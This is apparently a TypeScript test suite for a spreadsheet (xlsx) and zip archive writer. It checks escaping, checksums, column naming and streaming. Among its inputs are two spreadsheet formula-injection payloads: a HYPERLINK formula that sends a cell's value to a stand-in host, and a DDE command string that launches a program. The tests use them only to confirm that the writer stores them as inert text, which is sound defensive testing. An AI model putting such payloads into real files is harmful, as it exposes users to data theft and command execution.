import { crc32, inflateRawSync } from 'node:zlib';
import { describe, expect, test } from 'vitest';
import { decodeJson, type JsonRecord } from '../providers/JsonRecord';
import { xlsxBytes } from './xlsxBytes';
import { platformRawDeflate, zipBytes, type RawDeflate } from './zipBytes';

/**
 * One unpacked file: `bytes` are the contents after inflating, while `method` keeps how they were
 * packed (8 deflated, 0 stored) so that tests can check that too.
 */
interface ZipFile {
  readonly method: number;
  readonly bytes: Uint8Array;
}

/**
 * Reads an archive the way unzip does: through the central directory at its
 * end, each file's local header, the inflated data and its checksum.
 */
function readZip(archive: Uint8Array): Map<string, ZipFile> {
  // The offset and length are passed because a `Uint8Array` may be a window on a larger buffer;
  // without them every position below would count from the buffer's start.
  const view = new DataView(archive.buffer, archive.byteOffset, archive.byteLength);
  // The end record takes 22 bytes when it has no comment, so the search starts there and steps
  // back. If the signature is not found, or the archive is shorter than 22 bytes, `end` is
  // negative and the expectation below fails.
  let end = archive.length - 22;
  while (end >= 0 && view.getUint32(end, true) !== 0x06054b50) end -= 1;
  expect(end, 'end of central directory').toBeGreaterThanOrEqual(0);
  const count = view.getUint16(end + 10, true);
  let at = view.getUint32(end + 16, true);
  const files = new Map<string, ZipFile>();
  for (let index = 0; index < count; index += 1) {
    expect(view.getUint32(at, true), 'central header').toBe(0x02014b50);
    const method = view.getUint16(at + 10, true);
    const crc = view.getUint32(at + 16, true);
    const packedSize = view.getUint32(at + 20, true);
    const size = view.getUint32(at + 24, true);
    const nameLength = view.getUint16(at + 28, true);
    const extraLength = view.getUint16(at + 30, true);
    const commentLength = view.getUint16(at + 32, true);
    const offset = view.getUint32(at + 42, true);
    const name = new TextDecoder().decode(archive.subarray(at + 46, at + 46 + nameLength));

    expect(view.getUint32(offset, true), `local header of ${name}`).toBe(0x04034b50);
    expect(view.getUint16(offset + 8, true)).toBe(method);
    // The name and extra lengths are read again from the local header, since its extra field may
    // differ in length from the central one. The data begins after 30 fixed bytes and these two
    // fields.
    const dataStart =
      offset + 30 + view.getUint16(offset + 26, true) + view.getUint16(offset + 28, true);
    const data = archive.subarray(dataStart, dataStart + packedSize);
    const bytes = method === 8 ? new Uint8Array(inflateRawSync(data)) : data;
    expect([0, 8]).toContain(method);
    expect(bytes.length, `size of ${name}`).toBe(size);
    // The checksum covers the unpacked contents, so it is compared after inflating, not against
    // the packed data.
    expect(crc32(bytes), `checksum of ${name}`).toBe(crc);
    // A `Map` keeps insertion order, so its keys come out in central directory order, which the
    // archive tests rely on.
    files.set(name, { method, bytes });
    // Steps to the next central header: 46 fixed bytes, then the name, extra field and comment.
    at += 46 + nameLength + extraLength + commentLength;
  }
  return files;
}

function partText(files: Map<string, ZipFile>, name: string): string {
  const file = files.get(name);
  // Fails with the part's name when it is absent; the `?.` below is only there for the type
  // checker.
  expect(file, name).toBeDefined();
  return new TextDecoder().decode(file?.bytes);
}

// eslint-disable-next-line no-control-regex -- these are the characters XML 1.0 forbids
const NOT_IN_XML = /[\u0000-\u0008\u000b\u000c\u000e-\u001f\ufffe\uffff]/;

/**
 * A text node as an XML parser and then a spreadsheet program read it: raw
 * line ends normalised to LF, entities resolved, the spreadsheet's own
 * `_xHHHH_` escape decoded, and the blanks at either end dropped unless the
 * node asks to keep them.
 */
function readText(raw: string, preserve: boolean): string {
  // These three checks must see the raw text, because decoding may rightly bring back `<`, `&` and
  // control characters.
  expect(raw, 'markup inside a text').not.toContain('<');
  expect(raw, 'a bare ampersand').not.toMatch(/&(?!(lt|gt|amp|quot|apos|#\d+);)/);
  expect(raw, 'characters XML cannot hold').not.toMatch(NOT_IN_XML);
  // The order matters. Line ends are normalised first, so a carriage return written as `&#13;` or
  // `_x000D_` survives while a bare one becomes LF. The escape is decoded last and in a single
  // pass: `_x005F_x0041_` gives `_x0041_`, as the replaced underscore is not scanned again.
  const text = raw
    .replace(/\r\n?/g, '\n')
    .replace(/&(lt|gt|amp|quot|apos|#\d+);/g, (_match, entity: string) => {
      const named: Record<string, string> = { lt: '<', gt: '>', amp: '&', quot: '"', apos: "'" };
      // Whatever is not a named entity is a decimal reference: `#13` becomes character 13.
      // Hexadecimal references never get here, as the ampersand check above rejects them.
      return named[entity] ?? String.fromCharCode(Number(entity.slice(1)));
    })
    .replace(/_x([\dA-Fa-f]{4})_/g, (_match, hex: string) =>
      String.fromCharCode(parseInt(hex, 16)),
    );
  // Strips just the four XML blanks; `trim()` would also take others, such as a no-break space.
  return preserve ? text : text.replace(/^[ \t\n\r]+|[ \t\n\r]+$/g, '');
}

/**
 * A cell as found in the sheet. `text` is undefined when the body is not a single inline string,
 * so the mismatch shows up when a test compares texts.
 */
interface Cell {
  readonly reference: string;
  readonly type: string | undefined;
  readonly styled: boolean;
  readonly text: string | undefined;
}

interface Workbook {
  readonly sheetNames: readonly string[];
  /** The first sheet's cells, row by row. */
  readonly rows: readonly (readonly Cell[])[];
  readonly files: Map<string, ZipFile>;
}

function attribute(tag: string, name: string): string | undefined {
  // The leading `\s` keeps a short name such as `t` from matching the end of a longer one. `name`
  // goes into the pattern unescaped, so it must hold no regular expression signs.
  return new RegExp(`\\s${name}="([^"]*)"`).exec(tag)?.[1];
}

/** Follows the package the way a spreadsheet program opens it: content types, relationships, sheet. */
function readWorkbook(archive: Uint8Array): Workbook {
  const files = readZip(archive);
  const types = partText(files, '[Content_Types].xml');
  const rootRels = partText(files, '_rels/.rels');
  const workbookPath = /Type="[^"]*\/officeDocument" Target="([^"]+)"/.exec(rootRels)?.[1] ?? '';
  expect(types).toContain(
    `<Override PartName="/${workbookPath}" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml"/>`,
  );
  const workbook = partText(files, workbookPath);
  const sheets = [...workbook.matchAll(/<sheet [^>]*\/>/g)].map(([tag]) => tag);
  const sheetNames = sheets.map((tag) => attribute(tag, 'name') ?? '');
  const relId = attribute(sheets[0] ?? '', 'r:id');
  // A part's relationships sit in a `_rels` folder beside it: for `xl/workbook.xml` the folder is
  // `xl/` and the file read is `xl/_rels/workbook.xml.rels`. The sheet's target is taken as
  // relative to the same folder.
  const folder = workbookPath.slice(0, workbookPath.lastIndexOf('/') + 1);
  const fileName = workbookPath.slice(folder.length);
  const workbookRels = partText(files, `${folder}_rels/${fileName}.rels`);
  const target = new RegExp(`Id="${relId ?? ''}" Type="[^"]*/worksheet" Target="([^"]+)"`).exec(
    workbookRels,
  )?.[1];
  const sheetPath = folder + (target ?? '');
  expect(types).toContain(
    `<Override PartName="/${sheetPath}" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml"/>`,
  );
  const sheet = partText(files, sheetPath);
  // The cell pattern below needs a closing tag; a self-closed cell would be read as an opening one
  // and swallow the cell after it.
  expect(sheet).not.toMatch(/<c [^>]*\/>/);
  // The `s` flag lets a cell's text run over line breaks. Rows must be numbered 1, 2, 3 without
  // gaps.
  const rows = [...sheet.matchAll(/<row r="(\d+)">(.*?)<\/row>/gs)].map(
    ([, number, cells], index) => {
      expect(number).toBe(String(index + 1));
      return [...(cells ?? '').matchAll(/<c( [^>]*)>(.*?)<\/c>/gs)].map(
        ([, tag = '', body = '']) => {
          expect(body).not.toContain('<v>');
          const [, space, text] =
            /^<is><t( xml:space="preserve")?>(.*)<\/t><\/is>$/s.exec(body) ?? [];
          return {
            reference: attribute(tag, 'r') ?? '',
            type: attribute(tag, 't'),
            styled: attribute(tag, 's') !== undefined,
            text: text === undefined ? undefined : readText(text, space !== undefined),
          };
        },
      );
    },
  );
  return { sheetNames, rows, files };
}

function texts(workbook: Workbook): (string | undefined)[][] {
  return workbook.rows.map((row) => row.map((cell) => cell.text));
}

/**
 * Goes through `decodeJson` because the tests expect `1500` and `1500.0` to print differently, a
 * distinction `JSON.parse` would lose.
 */
function records(json: string): JsonRecord[] {
  return decodeJson(json) as JsonRecord[];
}

/**
 * The second record has `invoice_no` before `id`, and its expected row starts with `INV-0008`,
 * then `8`: cells follow each record's own key order.
 */
const INVOICES = records(`[
  {"id": 7, "invoice_no": "INV-0007", "total_amount": 1500, "subtotal": 1500.5, "paid": true,
   "notes": null, "product_details": [{"description": "Screen repair", "quantity": 1, "price": 1500.0}]},
  {"invoice_no": "INV-0008", "id": 8, "total_amount": "2406.02", "subtotal": 2e3, "paid": false,
   "notes": "₹ café", "product_details": []}
]`);

const DEFLATE = platformRawDeflate();

describe('the workbook', () => {
  // Without this, a platform lacking deflate would let the text tests below pass on stored files
  // alone.
  test('the platform has a deflate for the tests to go through', () => {
    expect(DEFLATE).toBeDefined();
  });

  test.each<[string, RawDeflate | undefined, number]>([
    ['deflated', DEFLATE, 8],
    ['stored', undefined, 0],
  ])(
    '%s: one sheet "Sheet1", the keys in row 1, every value a text cell',
    async (_how, deflate, method) => {
      const workbook = readWorkbook(await xlsxBytes(INVOICES, deflate));
      expect(workbook.files.get('xl/worksheets/sheet1.xml')?.method).toBe(method);
      expect(workbook.sheetNames).toEqual(['Sheet1']);
      expect(texts(workbook)).toEqual([
        ['id', 'invoice_no', 'total_amount', 'subtotal', 'paid', 'notes', 'product_details'],
        [
          '7',
          'INV-0007',
          '1500',
          '1500.5',
          'true',
          '',
          '[{description: Screen repair, quantity: 1, price: 1500.0}]',
        ],
        ['INV-0008', '8', '2406.02', '2000.0', 'false', '₹ café', '[]'],
      ]);
      for (const cell of workbook.rows.flat()) {
        expect(cell.type, cell.reference).toBe('inlineStr');
        expect(cell.styled, cell.reference).toBe(false);
      }
      expect(workbook.rows.map((row) => row.map((cell) => cell.reference))).toEqual([
        ['A1', 'B1', 'C1', 'D1', 'E1', 'F1', 'G1'],
        ['A2', 'B2', 'C2', 'D2', 'E2', 'F2', 'G2'],
        ['A3', 'B3', 'C3', 'D3', 'E3', 'F3', 'G3'],
      ]);
    },
  );

  test.each([
    ['markup', '<b>Tom & "Jerry"</b> > 1'],
    ['a carriage return and a line feed', 'line one\r\nline two\rthree'],
    ['leading and trailing blanks', '  Foundry Lane\t'],
    ['control characters XML cannot hold', 'bell\u0007 escape\u001b vertical tab\u000b'],
    ['what looks like the spreadsheet escape', 'part _x0041_ and _X0041_ and _x004_'],
    ['characters past Latin-1', '₹1500 📱 Ā'],
    ['a non-character', 'end\uffff'],
    // A text cell is never evaluated, so it needs no apostrophe to stay inert.
    ['a formula', '=HYPERLINK("http://x.example/?"&A1,"Click me")'],
    ['a signed text', '-2+3+cmd|" /C calc"!A0'],
  ])('a text with %s reads back unchanged', async (_case, text) => {
    const workbook = readWorkbook(await xlsxBytes([{ note: text }], DEFLATE));
    expect(texts(workbook)).toEqual([['note'], [text]]);
  });

  // Counting from 0, key 25 falls in column Z, 26 in AA, 51 in AZ and 52 in BA, so 55 keys cross
  // both places where the naming carries over.
  test('columns past Z are named on as spreadsheets name them', async () => {
    const keys = Array.from({ length: 55 }, (_, index) => `k${String(index)}`);
    const record = Object.fromEntries(keys.map((key) => [key, key]));
    const workbook = readWorkbook(await xlsxBytes([record], DEFLATE));
    const references = workbook.rows[1]?.map((cell) => cell.reference) ?? [];
    expect(references.slice(24, 29)).toEqual(['Y2', 'Z2', 'AA2', 'AB2', 'AC2']);
    expect(references.slice(51)).toEqual(['AZ2', 'BA2', 'BB2', 'BC2']);
  });

  test.each<[string, RawDeflate | undefined]>([
    ['deflated', DEFLATE],
    ['stored', undefined],
  ])('%s: a sheet of thousands of rows reads back whole', async (_how, deflate) => {
    const list = Array.from({ length: 6000 }, (_, index) => ({
      id: String(index),
      note: `Row ${String(index)} & "more" <text>`,
    }));
    const workbook = readWorkbook(await xlsxBytes(list, deflate));
    expect(texts(workbook)).toEqual([
      ['id', 'note'],
      ...list.map((record) => [record.id, record.note]),
    ]);
  });

  test('a record with more keys than the first writes all its values', async () => {
    const workbook = readWorkbook(
      await xlsxBytes(records('[{"id": 1}, {"id": 2, "name": "Ravi"}]'), DEFLATE),
    );
    expect(texts(workbook)).toEqual([['id'], ['1'], ['2', 'Ravi']]);
  });
});

describe('the zip archive', () => {
  const encoder = new TextEncoder();
  // Covers one chunk, several with an empty one among them, and none at all. The chunks are
  // arrays, not generators, because several tests read them again.
  const parts = [
    { name: 'small.txt', chunks: [encoder.encode('ab')] },
    {
      name: 'chunked.txt',
      chunks: ['Vessbury ', 'Lowmark '.repeat(500), '', 'end'].map((text) => encoder.encode(text)),
    },
    { name: 'empty.txt', chunks: [] },
  ];
  const whole: Record<string, string> = {
    'small.txt': 'ab',
    'chunked.txt': `Vessbury ${'Lowmark '.repeat(500)}end`,
    'empty.txt': '',
  };

  test.each<[string, RawDeflate | undefined, number]>([
    ['with a deflate every file is deflated', DEFLATE, 8],
    ['without one every file is stored', undefined, 0],
  ])('%s, its chunks joined in order', async (_case, deflate, method) => {
    const files = readZip(await zipBytes(parts, deflate));
    expect([...files.keys()]).toEqual(['small.txt', 'chunked.txt', 'empty.txt']);
    for (const [name, file] of files) {
      expect(file.method, name).toBe(method);
      expect(new TextDecoder().decode(file.bytes), name).toBe(whole[name]);
    }
  });

  test.each<[string, RawDeflate | undefined]>([
    ['deflated', DEFLATE],
    ['stored', undefined],
  ])('%s: a file whose chunks fail to come fails the archive', async (_case, deflate) => {
    // Throws after one chunk has been handed over, so the failure comes midway through a file; the
    // archive's promise must reject with that same error instead of giving a shortened file.
    function* failing(): Generator<Uint8Array> {
      yield encoder.encode('the first rows');
      throw new Error('A record could not be written');
    }
    await expect(zipBytes([{ name: 'sheet.xml', chunks: failing() }], deflate)).rejects.toThrow(
      'A record could not be written',
    );
  });

  test('the same files give the same bytes', async () => {
    expect(await zipBytes(parts, DEFLATE)).toEqual(await zipBytes(parts, DEFLATE));
  });
});
